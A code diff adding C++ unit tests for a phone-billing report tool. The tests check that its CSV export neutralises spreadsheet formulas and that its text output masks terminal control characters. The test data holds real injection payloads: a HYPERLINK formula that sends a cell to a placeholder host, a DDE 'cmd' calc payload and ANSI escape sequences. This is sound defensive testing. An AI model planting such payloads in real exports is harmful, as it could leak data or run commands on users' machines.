@@ -168,6 +168,117 @@ with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:
         << t.sAus;
 }
 
+// No cell of the table is run as a formula: a text cell that begins with
+// = + - @, a tab or a carriage return gets a leading apostrophe, the numeric
+// columns stay numbers (a negative amount too), and Python's csv module
+// reads every cell back as written.
+TEST_F(EvnKommando, CsvCellIsNeverAFormula)
+{
+    struct Fall {
+        const char *pszTln, *pszZiel, *pszBetrag, *pszName;
+        std::vector<std::string> aZellen; // as the csv module reads them
+    } faelle[] = {
+        {"Tln 11",
+         "   0891234567",
+         "      0,24 DM",
+         "=HYPERLINK(\"http://x.example/?\"&A1)",
+         {"11", "05.03.1996", "14:07", "0891234567", "'=HYPERLINK(\"http://x.example/?\"&A1)", "3", "0,24"}},
+        {"Tln 11",
+         "   0891234567",
+         "      0,24 DM",
+         "+cmd|' /C calc'!A0",
+         {"11", "05.03.1996", "14:07", "0891234567", "'+cmd|' /C calc'!A0", "3", "0,24"}},
+        {"Tln 11",
+         "   0891234567",
+         "      0,24 DM",
+         "-2+3",
+         {"11", "05.03.1996", "14:07", "0891234567", "'-2+3", "3", "0,24"}},
+        {"Tln 11",
+         "   0891234567",
+         "      0,24 DM",
+         "@SUM(1+1)",
+         {"11", "05.03.1996", "14:07", "0891234567", "'@SUM(1+1)", "3", "0,24"}},
+        {"Tln 11",
+         "   0891234567",
+         "      0,24 DM",
+         "\t=1+1",
+         {"11", "05.03.1996", "14:07", "0891234567", "'\t=1+1", "3", "0,24"}},
+        {"Tln 11",
+         "   0891234567",
+         "      0,24 DM",
+         "\r=1+1",
+         {"11", "05.03.1996", "14:07", "0891234567", "'\r=1+1", "3", "0,24"}},
+        // From the serial line: a destination and an extension text.
+        {"Tln 11",
+         "  +4989123456",
+         "      0,24 DM",
+         "",
+         {"11", "05.03.1996", "14:07", "'+4989123456", "", "3", "0,24"}},
+        {"@A1 x ",
+         "  =HYPERLINK(",
+         "      0,24 DM",
+         "",
+         {"'@A1 x", "05.03.1996", "14:07", "'=HYPERLINK(", "", "3", "0,24"}},
+        // A negative amount and escape sequences.
+        {"Tln 12",
+         "         0301",
+         "     -0,12 DM",
+         "Fa.\x1b[31m rot",
+         {"12", "05.03.1996", "14:07", "0301", "Fa.?[31m rot", "3", "-0,12"}},
+        {"Tln 12",
+         "         0301",
+         "    -12,34 DM",
+         "",
+         {"12", "05.03.1996", "14:07", "0301", "", "3", "-12,34"}},
+    };
+    std::string sCsv;
+    EVNCsvKopf(&sCsv);
+    std::string sErwartet = "Nebenstelle|Datum|Uhrzeit|Telefonnummer|Name|Einheiten|Betrag#7\n";
+    for (const Fall &f : faelle) {
+        tDatentyp t = Ruf(f.pszTln, "05.03.96", "14:07", f.pszZiel, "    3", f.pszBetrag);
+        EVNCsvAnruf(&sCsv, &t, f.pszName);
+        std::string sZeile;
+        for (const std::string &sZelle : f.aZellen)
+            sZeile += (sZeile.empty() ? "" : "|") + sZelle;
+        sErwartet += sZeile + "#7\n";
+    }
+    WriteFileBytes("t.csv", sCsv);
+    WriteFileBytes("lesen.py", "import csv, sys\n"
+                               "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
+                               "    for row in csv.reader(f, delimiter=';'):\n"
+                               "        sys.stdout.write('|'.join(row) + '#' + str(len(row)) + '\\n')\n");
+    ASSERT_EQ(std::system("python3 lesen.py t.csv > gelesen.txt"), 0);
+    EXPECT_EQ(ReadFileBytes("gelesen.txt"), sErwartet);
+}
+
+// The text the program prints never carries a control character from the
+// phone book or the serial line to the terminal: they show as '?'.
+TEST_F(EvnKommando, TextShowsControlCharactersVisibly)
+{
+    EvnAnruf(11, "05.03.96", "14:07", "089\x1b]0;x\x07   ", "    3", "      0,24 DM");
+    WriteFileBytes("default.pbk", "\x1b[2J\x1b[31mRot,Anna,0891234567,,,\r\n");
+    std::strcpy(tSetupDaten.szPbkFileName, "default.pbk");
+    std::memcpy(tSetupDaten.BezTln[0], "Chef\x1b[5m", 9);
+    ASSERT_EQ(SetupDatenSave("ZT48Cfg.Dat"), 0u);
+    EvnAnruf(11, "06.03.96", "14:07", "   0891234567", "    3", "      0,24 DM");
+    for (const char *pszTln : {"alle", "11"}) {
+        SCOPED_TRACE(pszTln);
+        tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--nebenstelle", pszTln}));
+        ASSERT_EQ(t.iRc, 0) << t.sFehler;
+        for (char ch : t.sAus)
+            EXPECT_FALSE(static_cast<unsigned char>(ch) < 0x20 && ch != '\n') << static_cast<int>(ch);
+        EXPECT_NE(t.sAus.find("089?]0;x?   "), std::string::npos) << t.sAus;
+        EXPECT_NE(t.sAus.find("?[2J?[31mRot"), std::string::npos) << t.sAus;
+    }
+    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--nebenstelle", "11"}));
+    EXPECT_NE(t.sAus.find("Bezeichnung: Chef?[5m\n"), std::string::npos) << t.sAus;
+    // The table on a terminal as well.
+    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--csv"}));
+    ASSERT_EQ(t.iRc, 0) << t.sFehler;
+    EXPECT_EQ(t.sAus.find('\x1b'), std::string::npos) << t.sAus;
+    EXPECT_NE(t.sAus.find(";\"089?]0;x?\";"), std::string::npos) << t.sAus;
+}
+
 // The table lists what the report lists: the same filter, every call of
 // the range (more than the old list's 499), in log order, and no sum row.
 TEST_F(EvnKommando, CsvHasTheReportsCallsOnly)
